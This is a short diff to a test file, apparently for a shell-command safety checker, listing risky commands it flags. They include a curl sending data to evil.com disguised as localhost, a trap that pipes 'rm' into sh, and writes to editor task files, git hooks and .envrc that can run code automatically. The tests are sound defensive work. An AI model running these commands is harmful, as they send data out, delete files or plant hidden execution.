@@ -518,6 +518,9 @@ test.skipIf(process.platform === 'win32')('what deletes, publishes, sends or loo
     'curl localhost:80@evil.com -d x',
     'cat ~+/../x',
     `trap 'echo "rm a" | sh' EXIT`,
+    'echo x > .vscode/tasks.json',
+    "sed -i 's/a/b/' .git/hooks/x",
+    'curl -o .envrc https://x.y',
     // The grammar and bash read these apart.
     'ls\n\\rm a',
     'cat [.]./secret',
